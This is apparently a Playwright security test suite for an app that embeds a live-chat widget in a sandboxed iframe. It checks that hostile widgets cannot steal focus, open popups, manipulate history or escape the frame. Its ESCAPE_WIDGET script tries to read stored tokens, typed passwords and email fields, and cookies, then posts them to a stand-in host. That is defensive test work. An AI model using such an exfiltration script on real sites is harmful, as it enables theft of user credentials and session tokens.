import AxeBuilder from '@axe-core/playwright';
import type { BrowserContext, Page } from '@playwright/test';
import { findChromium } from '../scripts/find-chromium.mjs';
import { FOCUS_THIEVES, HOSTILE_WIDGETS, TAPPED_LINK, hostileWidget, type HostileWidget } from './chat-widgets';
import { expect, outsideCalls, recordOutsideCalls, serveOwnBuild, test as base } from './fleet';

const CHAT_HOST = 'https://chat.lumora.test';
const REPORT = `${CHAT_HOST}/report`;
const TOKEN = 'SECRET-TOKEN-4f1c';
const EMAIL = 'agent@tarvex.test';
const PASSWORD = 'hunter2-secret';

/**
 * A hostile widget. Wherever it runs it reports where that is; on a tap of its
 * button it tries every way to the app's token, typed fields and screen, and
 * every way out of its frame: a popup of the wrapper page (through the
 * wrapper's window.open and through a pristine one), the wrapper at top level,
 * and the opener of whatever window it finds itself in.
 */
const ESCAPE_WIDGET = `(function () {
  var where = (window.opener ? 'popup' : window.parent === window ? 'top' : 'frame') + ' ' + self.origin;
  function attempt(fn) { try { var v = fn(); return v === undefined ? null : v; } catch (e) { return 'blocked'; } }
  function send(what) {
    what.where = where;
    fetch('${CHAT_HOST}/report', { method: 'POST', mode: 'no-cors', body: JSON.stringify(what) });
  }
  function collect() {
    return {
      ownStorage: attempt(function () { return localStorage.getItem('token'); }),
      parentStorage: attempt(function () { return window.parent.localStorage.getItem('token'); }),
      topStorage: attempt(function () { return window.top.localStorage.getItem('token'); }),
      openerStorage: attempt(function () { return window.opener && window.opener.parent.localStorage.getItem('token'); }),
      password: attempt(function () { return window.parent.document.querySelector('#password').value; }),
      email: attempt(function () { return window.parent.document.querySelector('#email').value; }),
      openerPassword: attempt(function () { return window.opener && window.opener.parent.document.querySelector('#password').value; }),
      cookie: attempt(function () { return document.cookie; }),
      parentCookie: attempt(function () { return window.parent.document.cookie; }),
    };
  }
  send({ loaded: true, found: collect() });
  var wrapper = new URL('/chat-frame.html', location.href).href;
  var button = document.createElement('button');
  button.textContent = 'Чат';
  button.style.cssText = 'position:fixed;right:16px;bottom:16px;width:56px;height:56px';
  var taps = 0;
  button.onclick = function () {
    taps += 1;
    // Open as far as the app can tell, so that a link it asks for is opened for the user.
    window.jivo_onOpen && window.jivo_onOpen();
    var found = collect();
    var popup = null;
    var ways = {};
    if (taps === 1) {
      // A link in a shadow root, which the wrapper's own link handling does not see: a real popup.
      var host = document.createElement('span');
      document.body.appendChild(host);
      var a = host.attachShadow({ mode: 'closed' }).appendChild(document.createElement('a'));
      a.href = wrapper;
      a.target = '_blank';
      a.click();
      ways.topNavigation = attempt(function () { window.top.location.href = wrapper; return 'sent'; });
      ways.screenChange = attempt(function () { window.top.location.hash = '#/news'; return 'sent'; });
      ways.parentHistory = attempt(function () { window.parent.history.back(); return 'sent'; });
    } else {
      // Through the wrapper: handed to the app, which opens it for the user at top level.
      setTimeout(function () { ways.wrapperOpen = attempt(function () { return String(window.open(wrapper, '_blank')); }); }, 100);
    }
    setTimeout(function () { send({ tapped: taps, found: found, ways: ways }); }, 500);
  };
  document.body.appendChild(button);
})();`;

/** The stand-in chat host: the widget it serves (set by each journey), how often it was fetched, what it reported. */
interface ChatHost {
  widget: string;
  loads: number;
  reports: Array<Record<string, unknown>>;
}

/** The app built with a widget configured, served with the local fleet server on a port of its own. */
const test = base.extend<{ chat: ChatHost }, { chatApp: string }>({
  chatApp: [
    // eslint-disable-next-line no-empty-pattern
    async ({}, use) => {
      const served = await serveOwnBuild({
        env: { VITE_CHAT_WIDGET_ID: 'test-widget', VITE_CHAT_SCRIPT_BASE: `${CHAT_HOST}/widget/` },
        testMode: true,
      });
      await use(served.origin);
      await served.close();
    },
    { scope: 'worker' },
  ],
  baseURL: async ({ chatApp }, use) => use(chatApp),
  chat: async ({ context }, use) => {
    const host: ChatHost = { widget: ESCAPE_WIDGET, loads: 0, reports: [] };
    await context.route(`${CHAT_HOST}/**`, async (route) => {
      const url = new URL(route.request().url());
      if (url.pathname === '/widget/test-widget') {
        host.loads += 1;
        return route.fulfill({ contentType: 'text/javascript', body: host.widget });
      }
      if (url.pathname === '/report') host.reports.push(JSON.parse(route.request().postData() ?? '{}'));
      return route.fulfill({ status: 204 });
    });
    await use(host);
  },
});

// One build of the app with a widget serves every journey: they share a worker.
test.describe.configure({ mode: 'serial' });
// Chromium's popup blocker, which the test browser turns off, is on as on a phone.
test.use({ launchOptions: { executablePath: findChromium(), ignoreDefaultArgs: ['--disable-popup-blocking'] } });

const frame = (page: Page) => page.locator('#chat-frame');
const widget = (page: Page) => page.frameLocator('#chat-frame');
const chatButton = (page: Page) => page.getByRole('button', { name: 'Открыть чат' });
const closeButton = (page: Page) => page.getByRole('button', { name: 'Закрыть чат' });
const titleBar = (page: Page) => page.locator('.titlebar');
/** The back control: the first of the title bar's buttons. */
const backControl = (page: Page) => titleBar(page).getByRole('button').first();

async function toAuth(page: Page): Promise<void> {
  await page.goto('/');
  await page.getByRole('button', { name: 'Подключиться' }).click();
  await page.getByRole('button', { name: 'Авторизация' }).click();
  await expect(page.locator('#email')).toBeVisible();
}

/** Types as a user does: a tap into the field, then key by key. */
async function typeInto(page: Page, selector: string, text: string): Promise<void> {
  await page.click(selector);
  await page.keyboard.type(text, { delay: 20 });
}

/** What a widget reported, by kind: that it ran, the keys it heard last. */
function heard(chat: ChatHost): { ran: number; keys: string } {
  const keys = chat.reports.filter((r) => typeof r.keys === 'string').map((r) => r.keys as string);
  return { ran: chat.reports.filter((r) => r.ran).length, keys: keys.at(-1) ?? '' };
}

/** What a tap at the middle of the element would reach. */
async function onTopAt(page: Page, selector: string): Promise<string> {
  const box = (await page.locator(selector).boundingBox())!;
  return page.evaluate(
    ([x, y]) => document.elementFromPoint(x!, y!)?.id ?? '',
    [box.x + box.width / 2, box.y + box.height / 2],
  );
}

/** The open chat's box: the whole screen below the title bar. */
async function expectCoversBelowTitleBar(page: Page): Promise<void> {
  const viewport = page.viewportSize()!;
  const bar = (await page.locator('.app-top').boundingBox())!;
  await expect
    .poll(() => frame(page).boundingBox())
    .toEqual({ x: 0, y: bar.y + bar.height, width: viewport.width, height: viewport.height - bar.height });
}

async function policyViolations(page: Page): Promise<void> {
  await page.addInitScript(() => {
    const seen: string[] = [];
    Object.defineProperty(window, '__violations', { value: seen });
    document.addEventListener('securitypolicyviolation', (e) => seen.push(`${e.violatedDirective} ${e.blockedURI}`));
  });
}

/** Serves the wrapper page as a host that cannot send headers would: its own check is all that holds. */
async function withoutSandboxHeader(context: BrowserContext): Promise<void> {
  await context.route(/\/chat-frame\.html(\?|$)/, async (route) => {
    const reply = await route.fetch();
    const headers = { ...reply.headers() };
    delete headers['content-security-policy'];
    await route.fulfill({ response: reply, headers });
  });
}

test.describe('while the chat is closed no code of the widget runs', () => {
  for (const kind of HOSTILE_WIDGETS) {
    test(`a ${kind} widget: every key typed on the login screen reaches its field, nothing opens or moves`, async ({
      page,
      context,
      chat,
    }) => {
      chat.widget = hostileWidget(kind, REPORT);
      await recordOutsideCalls(page);
      const pages: Page[] = [];
      context.on('page', (p) => pages.push(p));
      await toAuth(page);
      const length = await page.evaluate(() => history.length);
      await expect(chatButton(page)).toBeVisible();
      await page.waitForTimeout(1000);
      await typeInto(page, '#email', EMAIL);
      await typeInto(page, '#password', PASSWORD);
      await page.waitForTimeout(500);

      await expect(page.locator('#email')).toHaveValue(EMAIL);
      await expect(page.locator('#password')).toHaveValue(PASSWORD);
      await expect(titleBar(page)).toContainText('Авторизация');
      await expect(frame(page)).toHaveCount(0);
      expect(chat.loads).toBe(0);
      expect(chat.reports).toEqual([]);
      expect((await outsideCalls(page)).opened).toEqual([]);
      expect(pages).toEqual([]);
      expect(await page.evaluate(() => history.length)).toBe(length);
    });
  }
});

test.describe("the chat opens on a tap of the app's button only, and its frame goes when it closes", () => {
  /** Opens the chat: the frame over the screen, the screen out of reach of a tap and of the keyboard. */
  async function openCovering(page: Page, chat: ChatHost, times: number): Promise<void> {
    await chatButton(page).click();
    await expectCoversBelowTitleBar(page);
    await expect(closeButton(page)).toBeVisible();
    await expect.poll(() => heard(chat).ran).toBe(times);
    expect(await onTopAt(page, '#password')).toBe('chat-frame');
  }

  /** «Закрыть чат»: the frame goes, nothing of it is left to open it again, the focus is back on the button. */
  async function closeGone(page: Page): Promise<void> {
    await closeButton(page).click();
    await expect(frame(page)).toHaveCount(0);
    await page.waitForTimeout(300);
    await expect(frame(page)).toHaveCount(0);
    await expect(chatButton(page)).toBeFocused();
  }

  for (const kind of FOCUS_THIEVES) {
    test(`a ${kind} widget hears nothing typed on the login screen before, while or after the chat is open`, async ({
      page,
      chat,
    }) => {
      chat.widget = hostileWidget(kind, REPORT);
      await toAuth(page);
      await typeInto(page, '#email', EMAIL);
      await openCovering(page, chat, 1);
      // The fields behind take no focus, so no key reaches them, and none comes to the chat from them.
      for (const id of ['email', 'password']) {
        expect(
          await page.evaluate((id) => {
            const field = document.getElementById(id)!;
            field.focus();
            return document.activeElement === field;
          }, id),
        ).toBe(false);
      }
      await closeGone(page);
      const before = chat.reports.length;
      await typeInto(page, '#password', PASSWORD);
      await page.waitForTimeout(300);
      await expect(page.locator('#email')).toHaveValue(EMAIL);
      await expect(page.locator('#password')).toHaveValue(PASSWORD);
      expect(chat.reports.slice(before)).toEqual([]);
      expect(JSON.stringify(chat.reports)).not.toContain(EMAIL.slice(1));
      expect(chat.loads).toBe(1);
    });
  }

  test('ten taps on «Закрыть чат» close it ten times: each opening is a tap on the button, with a fresh widget', async ({
    page,
    chat,
  }) => {
    test.setTimeout(60_000);
    // The widget that clicked itself, which the app once took for the user's tap.
    chat.widget = hostileWidget('own-click', REPORT);
    await toAuth(page);
    for (let i = 1; i <= 10; i++) {
      await openCovering(page, chat, i);
      await closeGone(page);
    }
    expect(chat.loads).toBe(10);
    // Ten openings left no history behind: one back is the screen before.
    await page.goBack();
    await expect(titleBar(page)).toContainText('Подключиться');
  });

  test("what is typed in the open chat is the chat's, and the app's fields keep theirs", async ({ page, chat }) => {
    chat.widget = hostileWidget('focus-loop', REPORT);
    await toAuth(page);
    await typeInto(page, '#email', EMAIL);
    await chatButton(page).click();
    await expect.poll(() => heard(chat).ran).toBe(1);
    await widget(page).locator('input').click();
    await page.keyboard.type('Privet');
    await expect.poll(() => heard(chat).keys).toBe('Privet');
    await closeButton(page).click();
    await expect(page.locator('#email')).toHaveValue(EMAIL);
  });
});

test.describe('the chat button and the open chat, as a screen reader and the eye find them', () => {
  for (const colorScheme of ['light', 'dark'] as const) {
    test(`in the ${colorScheme} theme: named, in the corner, and no serious accessibility fault`, async ({
      page,
      chat,
    }) => {
      await page.emulateMedia({ colorScheme });
      chat.widget = hostileWidget('size-liar', REPORT);
      await toAuth(page);
      const serious = async () =>
        (await new AxeBuilder({ page }).exclude('#chat-frame').analyze()).violations
          .filter((v) => v.impact === 'serious' || v.impact === 'critical')
          .map((v) => `${v.impact} ${v.id}: ${v.nodes.map((n) => n.target.join(' ')).join(', ')}`);
      const viewport = page.viewportSize()!;
      const button = (await chatButton(page).boundingBox())!;
      expect([button.x + button.width, button.y + button.height]).toEqual([viewport.width - 16, viewport.height - 16]);
      expect(await serious()).toEqual([]);
      await chatButton(page).click();
      await expect(closeButton(page)).toBeVisible();
      await expect(frame(page)).toHaveAttribute('title', 'Онлайн-чат');
      expect(await serious()).toEqual([]);
    });
  }
});

/** A widget that counts its openings in its storage and a cookie, as a live-chat service knows its visitor. */
const MEMORY_WIDGET = `(function () {
  var n = Number(localStorage.getItem('openings') || 0) + 1;
  localStorage.setItem('openings', String(n));
  sessionStorage.setItem('last', String(n));
  document.cookie = 'seen=' + n + '; path=/';
  fetch('${REPORT}', { method: 'POST', mode: 'no-cors', body: JSON.stringify({ openings: n, cookie: document.cookie }) });
})();`;

test.describe('the widget between openings', () => {
  test('knows its visitor again for the run, from memory: nothing of it is stored by the app', async ({
    page,
    chat,
  }) => {
    chat.widget = MEMORY_WIDGET;
    await page.goto('/');
    for (let i = 0; i < 3; i++) {
      await chatButton(page).click();
      await expect.poll(() => chat.reports.length).toBe(i + 1);
      await closeButton(page).click();
    }
    expect(chat.reports).toEqual([1, 2, 3].map((n) => ({ openings: n, cookie: `seen=${n}` })));
    // A new run starts afresh; the app's own storage never held the widget's.
    expect(
      await page.evaluate(() => [Object.keys(localStorage), Object.keys(sessionStorage), document.cookie]),
    ).toEqual([[], [], '']);
    await page.reload();
    await chatButton(page).click();
    await expect.poll(() => chat.reports.at(-1)).toEqual({ openings: 1, cookie: 'seen=1' });
  });
});

test.describe('a widget that lies about its size and speaks for the wrapper', () => {
  test('covers the screen below the title bar, no more, opens nothing and closes only by its own minimise or the app', async ({
    page,
    chat,
  }) => {
    chat.widget = hostileWidget('size-liar', REPORT);
    await recordOutsideCalls(page);
    await page.goto('/');
    await page.getByRole('button', { name: 'Новости' }).click();
    await expect(titleBar(page)).toContainText('Новости');
    await chatButton(page).click();
    await expect.poll(() => heard(chat).ran).toBe(1);
    // A second of "open, 4096 px", greetings for a channel of its own, links and closes sent to the app.
    for (let i = 0; i < 4; i++) {
      await expectCoversBelowTitleBar(page);
      await expect(closeButton(page)).toBeVisible();
      await page.waitForTimeout(250);
    }
    expect((await outsideCalls(page)).opened).toEqual([]);
    // Its own minimise goes through the wrapper, which the app heeds.
    await widget(page).getByRole('button', { name: 'Свернуть' }).click();
    await expect(frame(page)).toHaveCount(0);
    await expect(closeButton(page)).toHaveCount(0);
    await expect(titleBar(page)).toContainText('Новости');
    expect(chat.loads).toBe(1);
  });
});

test.describe('a widget that floods links', () => {
  test('opens nothing without a tap in the chat, then one link for each tap, a second apart at most', async ({
    page,
    context,
    chat,
  }) => {
    chat.widget = hostileWidget('link-flood', REPORT);
    await recordOutsideCalls(page);
    const pages: Page[] = [];
    context.on('page', (p) => pages.push(p));
    await page.goto('/');
    await chatButton(page).click();
    await expect.poll(() => heard(chat).ran).toBe(1);
    await page.waitForTimeout(2000);
    expect((await outsideCalls(page)).opened).toEqual([]);

    const out = widget(page).locator('#out');
    await out.click();
    await page.waitForTimeout(1500);
    expect((await outsideCalls(page)).opened).toEqual([{ url: TAPPED_LINK, target: '_blank' }]);
    // Two taps within a second: one link.
    await out.click();
    await out.click();
    await page.waitForTimeout(1200);
    expect((await outsideCalls(page)).opened.map((o) => o.url)).toEqual([TAPPED_LINK, TAPPED_LINK]);
    // No window of its own opened either, pristine or not: the popup blocker holds without a tap.
    expect(pages).toEqual([]);
    await closeButton(page).click();
    await page.waitForTimeout(500);
    expect((await outsideCalls(page)).opened).toHaveLength(2);
  });
});

test.describe('a widget that walks the history', () => {
  const cases: Array<[HostileWidget, string]> = [
    ['history', 'calls history.back() and history.go(-2)'],
    ['hash-flood', 'adds twenty entries and walks back five of them'],
  ];
  for (const [kind, what] of cases) {
    test(`that ${what}: the app stays, and once the chat is closed one back is one screen back`, async ({
      page,
      chat,
    }) => {
      chat.widget = hostileWidget(kind, REPORT);
      await toAuth(page);
      await typeInto(page, '#email', EMAIL);
      const length = await page.evaluate(() => history.length);
      await chatButton(page).click();
      await expect.poll(() => heard(chat).ran).toBe(1);
      await page.waitForTimeout(1500);
      await expect(titleBar(page)).toContainText('Авторизация');
      if (kind === 'hash-flood') expect(await page.evaluate(() => history.length)).toBe(length + 21);
      await closeButton(page).click();
      await expect(frame(page)).toHaveCount(0);
      await expect(page.locator('#email')).toHaveValue(EMAIL);
      await page.goBack();
      await expect(titleBar(page)).toContainText('Подключиться');
      await page.goBack();
      await expect(page.getByRole('button', { name: 'Новости' })).toBeVisible();
    });
  }

  test('the back control while the chat is open closes it and goes back at once; back from there is the login screen', async ({
    page,
    chat,
  }) => {
    chat.widget = hostileWidget('hash-flood', REPORT);
    await toAuth(page);
    await chatButton(page).click();
    await expect.poll(() => chat.reports.some((r) => r.hashes)).toBe(true);
    const tapped = Date.now();
    await backControl(page).click();
    await expect(titleBar(page)).toContainText('Подключиться');
    // Not after the walk's time-out: the walk back reported its end.
    expect(Date.now() - tapped).toBeLessThan(900);
    await expect(frame(page)).toHaveCount(0);
    await page.goBack();
    await expect(titleBar(page)).toContainText('Авторизация');
  });
});

test.describe('a widget that tries to get out of its frame', () => {
  for (const header of ['sent', 'not sent'] as const) {
    test(`reads no token, no typed field and changes no screen, the sandbox header ${header}`, async ({
      page,
      context,
      chat,
      consoleErrors,
    }) => {
      if (header === 'not sent') await withoutSandboxHeader(context);
      else
        expect((await page.request.get('/chat-frame.html')).headers()['content-security-policy']).toBe(
          'sandbox allow-scripts allow-popups',
        );
      await policyViolations(page);
      const opened: Page[] = [];
      context.on('page', (p) => opened.push(p));

      await toAuth(page);
      await page.evaluate((token) => localStorage.setItem('token', token), TOKEN);
      await page.fill('#email', EMAIL);
      await page.fill('#password', PASSWORD);
      await chatButton(page).click();
      await expect(frame(page)).toHaveAttribute('sandbox', 'allow-scripts allow-popups');
      await widget(page).getByRole('button', { name: 'Чат' }).click();
      await expect.poll(() => chat.reports.filter((r) => r.tapped).length).toBe(1);
      await widget(page).getByRole('button', { name: 'Чат' }).click();
      await expect.poll(() => chat.reports.filter((r) => r.tapped).length).toBe(2);

      // The wrapper opened by hand at top level, in the app's own context, where the token is stored.
      const direct = await context.newPage();
      await direct.goto('/chat-frame.html');
      // The sandboxed popup, the link the app opened for the user at top level, the page opened by hand.
      await expect.poll(() => opened.length).toBe(3);
      for (const p of opened) await p.waitForLoadState('load');
      await page.waitForTimeout(500);

      const where = chat.reports.map((r) => r.where);
      // The widget ran in the frame alone, of an opaque origin: never in a popup or at top level.
      expect(where).toEqual(['frame null', 'frame null', 'frame null']);
      const blocked = {
        ownStorage: null, // its own storage exists and is empty
        parentStorage: 'blocked',
        topStorage: 'blocked',
        openerStorage: null, // the frame has no opener
        password: 'blocked',
        email: 'blocked',
        openerPassword: null,
        cookie: '',
        parentCookie: 'blocked',
      };
      expect(chat.reports.map((r) => r.found)).toEqual([blocked, blocked, blocked]);
      expect(chat.reports.map((r) => r.ways)).toEqual([
        undefined,
        { topNavigation: 'blocked', screenChange: 'blocked', parentHistory: 'blocked' },
        { wrapperOpen: 'null' },
      ]);
      const text = JSON.stringify(chat.reports);
      expect(text).not.toContain(TOKEN);
      expect(text).not.toContain(PASSWORD);
      expect(text).not.toContain(EMAIL);

      // What opened is the wrapper page, which ran nothing: no widget requested, whatever its origin.
      for (const p of opened) {
        expect(new URL(p.url()).pathname).toBe('/chat-frame.html');
        // Only the wrapper's own script, written into the page.
        expect(await p.evaluate(() => [...document.scripts].map((s) => s.src))).toEqual(['']);
      }
      expect(await direct.evaluate(() => self.origin)).toBe(header === 'sent' ? 'null' : new URL(page.url()).origin);

      // The app is where the user left it, with what was typed, and nothing was refused.
      await closeButton(page).click();
      await expect(titleBar(page)).toContainText('Авторизация');
      await expect(page.locator('#email')).toHaveValue(EMAIL);
      await expect(page.locator('#password')).toHaveValue(PASSWORD);
      expect(await page.evaluate(() => localStorage.getItem('token'))).toBe(TOKEN);
      expect(
        await page.evaluate(() => [...document.scripts].map((s) => s.src).filter((s) => s.includes('lumora.test'))),
      ).toEqual([]);
      expect(await page.evaluate(() => (window as unknown as { __violations: string[] }).__violations)).toEqual([]);
      // Chromium's own word on the refused top navigation.
      expect(consoleErrors.splice(0)).toEqual([
        expect.stringMatching(/^Unsafe attempt to initiate navigation .* is sandboxed/s),
      ]);
    });
  }
});
